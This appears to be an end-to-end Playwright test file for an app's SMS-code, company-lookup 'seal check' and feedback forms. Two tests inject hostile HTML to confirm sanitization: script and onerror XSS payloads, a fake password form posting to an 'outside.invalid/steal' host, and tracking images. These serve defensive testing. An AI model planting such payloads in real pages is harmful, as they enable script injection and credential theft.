import type { Locator, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { SEALED_DOCUMENT } from "../server/src/app/seal-routes";
import { DEMO_USERS } from "../server/src/seed";
import { openApp, screen, screenshot, signIn, startStack, type Stack } from "./harness";
import { Pages, type Page as ScreenPage } from "../app/src/frame/commands";

let stack: Stack;
beforeAll(async () => {
  stack = await startStack();
});
afterAll(() => stack?.close());

/** Opens a screen that no entry leads to, by its id, as another screen would. */
async function openById(page: Page, id: ScreenPage) {
  await page.evaluate((page) => {
    const host = (window as unknown as { kelmoraHost: { open(o: { page: string; id: string }): void } }).kelmoraHost;
    host.open({ page, id: page });
  }, id);
  return screen(page, id);
}

/** The seal check's steps in view: one at a time, each after the one before. */
const stepsInView = (seal: Locator) =>
  seal
    .locator(".seal-step")
    .evaluateAll((steps) =>
      steps.filter((s) => (s as HTMLElement).offsetParent !== null).map((s) => (s as HTMLElement).dataset.step),
    );

/** Gives the sealed document's code and goes on to the questions. */
async function enterCode(seal: Locator) {
  await seal.locator('input[name="code"]').fill(SEALED_DOCUMENT.code);
  await seal.locator(".form-submit", { hasText: "下一步" }).click();
  await seal.locator('[data-step="2"]').waitFor();
}

const toastMessages = (page: Page) =>
  page.locator("ion-toast").evaluateAll((ts) => ts.map((t) => (t as HTMLElement & { message?: string }).message));

describe("the three forms", () => {
  it("asks for one code when 获取验证码 is tapped twice, toasting 短信发送频繁 the second time", async () => {
    const user = DEMO_USERS[0];
    const token = await signIn(stack, user.account, user.password);
    const page = await openApp(stack, { store: { uno: user.account, token, surl: stack.servers.appBase } });
    const codeRequests: string[] = [];
    page.on("request", (r) => void (r.url().endsWith("/apphelper/applist/sms") && codeRequests.push(r.url())));
    const form = await openById(page, Pages.videoRegistration);
    await expect.poll(() => form.locator('input[name="mobile"]').inputValue()).toBe(user.account);
    const button = form.locator(".form-code-button");
    await button.click();
    await button.click();
    await expect.poll(() => toastMessages(page)).toContain("短信发送频繁");
    await expect.poll(() => button.textContent()).toMatch(/获取验证码 \d+/);
    await screenshot(page, "video-registration");
    expect(codeRequests).toHaveLength(1);
    await page.context().close();
  });

  it("walks the seal check from step 0 to 3, marking answers 1 and 3 for answer 6", async () => {
    const page = await openApp(stack);
    // whatever the company list carries, none of its scripts or handlers may run
    await page.route("**/apphelper/apphelper/getcompany", async (route) => {
      const real = await route.fetch();
      const body = `${await real.text()}<img src="x" onerror="window.sealPwned=1"><script>window.sealPwned=2</script>`;
      await route.fulfill({ response: real, body });
    });
    const seal = await openById(page, Pages.sealCheck);
    const shownSteps = () => stepsInView(seal);
    await expect.poll(shownSteps).toEqual(["0"]);
    await seal.locator('input[name="company"]').pressSequentially("华联");
    await seal.locator(".seal-companies li", { hasText: "华联筑安" }).click();
    expect(await page.evaluate(() => (window as unknown as { sealPwned?: number }).sealPwned)).toBeUndefined();

    await expect.poll(() => seal.locator('input[name="chosen"]').inputValue()).toBe("华联筑安建设集团有限公司");
    expect(await shownSteps()).toEqual(["1"]);
    // 上一步 finds the typed name over its own list, and the company can be chosen again
    await seal.locator(".form-cancel", { hasText: "上一步" }).click();
    await expect.poll(() => seal.locator('input[name="company"]').inputValue()).toBe("华联");
    await seal.locator(".seal-companies li", { hasText: "华联筑安" }).click();
    await expect.poll(() => seal.locator('input[name="chosen"]').inputValue()).toBe("华联筑安建设集团有限公司");
    await enterCode(seal);
    expect(await shownSteps()).toEqual(["2"]);
    await seal.locator('input[name="answer1"]').fill("错");
    await seal.locator('input[name="answer2"]').fill(SEALED_DOCUMENT.answer2);
    await seal.locator('input[name="answer3"]').fill("错");
    await seal.locator(".form-submit", { hasText: "下一步" }).click();
    const marks = () => seal.locator(".form-mark").allTextContents();
    await expect.poll(marks).toEqual(["答案错误", "", "答案错误"]);
    // wrong answers keep the user on step 2
    expect(await shownSteps()).toEqual(["2"]);
    await screenshot(page, "seal-check-marks");

    await seal.locator('input[name="answer1"]').fill(SEALED_DOCUMENT.answer1);
    await seal.locator('input[name="answer3"]').fill(SEALED_DOCUMENT.answer3);
    await seal.locator(".form-submit", { hasText: "下一步" }).click();
    await expect.poll(() => seal.locator(".seal-document-name").textContent()).toBe(SEALED_DOCUMENT.throw_name);
    expect(await shownSteps()).toEqual(["3"]);
    expect(await seal.locator(".seal-document-code").textContent()).toBe(SEALED_DOCUMENT.code);
    const [download] = await Promise.all([page.waitForEvent("download"), seal.locator(".form-link").click()]);
    expect(download.suggestedFilename()).toBe(`${SEALED_DOCUMENT.throw_name}.txt`);
    await page.context().close();
  });

  it("shows the company list inert, and an entry calling getdb is chosen by its two arguments", async () => {
    const page = await openApp(stack);
    const outside: string[] = [];
    page.on("request", (r) => void (r.url().includes("outside.invalid") && outside.push(r.url())));
    await page.route("**/apphelper/apphelper/getcompany", (route) =>
      route.fulfill({
        contentType: "text/html; charset=utf-8",
        body:
          "<style>body{background:rgb(255,0,0)!important}.seal-step{display:none!important}</style>" +
          '<div style="position:fixed;inset:0;background:rgb(0,0,255)" class="cover">盖住</div>' +
          '<form action="http://outside.invalid/steal" method="post"><input type="password" name="pwd">' +
          "<button>登录</button></form>" +
          '<img src="http://outside.invalid/track.png"><p style="background:url(http://outside.invalid/bg.png)">图</p>' +
          `<ul><li><a href="javascript:;" onclick="getdb('${SEALED_DOCUMENT.database}','华联筑安建设集团有限公司')">` +
          "华联筑安建设集团有限公司</a></li></ul>",
      }),
    );
    const seal = await openById(page, Pages.sealCheck);
    await expect.poll(() => stepsInView(seal)).toEqual(["0"]);
    await seal.locator('input[name="company"]').pressSequentially("华联");
    const list = seal.locator(".seal-companies");
    const entry = list.locator("li", { hasText: "华联筑安" });
    await entry.waitFor();
    await screenshot(page, "seal-check-inert-list");
    expect(await list.locator("form, input, button, img, style, [style]").count()).toBe(0);
    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe("rgb(255, 0, 0)");
    expect(await seal.locator('input[name="company"]').isVisible()).toBe(true);
    expect(outside).toEqual([]);
    await entry.click();
    await expect.poll(() => seal.locator('input[name="chosen"]').inputValue()).toBe("华联筑安建设集团有限公司");
    // the company's key came along: its code opens the questions
    await enterCode(seal);
    await page.context().close();
  });

  it("refuses a feedback number starting 16 with 手机号码有误，请重填", async () => {
    const page = await openApp(stack);
    const frame = screen(page, Pages.main);
    await frame.locator(`ion-tab-button[data-tab="${Pages.me}"]`).click();
    await screen(page, Pages.me).locator(".me-entry", { hasText: "关于Kelmora" }).click();
    await screen(page, Pages.about).locator(".about-entry", { hasText: "建议反馈" }).click();
    const form = screen(page, Pages.feedback);
    // the text box shows its edge, and its label stands level with its first line
    const area = form.locator('textarea[name="content"]');
    expect(await area.evaluate((el) => getComputedStyle(el).borderTopWidth)).not.toBe("0px");
    const [label, box] = await Promise.all([form.locator(".form-area .form-label").boundingBox(), area.boundingBox()]);
    expect(label!.y - box!.y).toBeLessThan(16);
    await form.locator('textarea[name="content"]').fill("希望增加夜间模式");
    await form.locator('input[name="mobile"]').fill("16612345678");
    await form.locator(".form-submit").click();
    const alert = page.locator("ion-alert");
    await alert.waitFor();
    await expect(alert.locator(".alert-message").textContent()).resolves.toBe("手机号码有误，请重填");
    await screenshot(page, "feedback-refused");
    await page.context().close();
  });
});
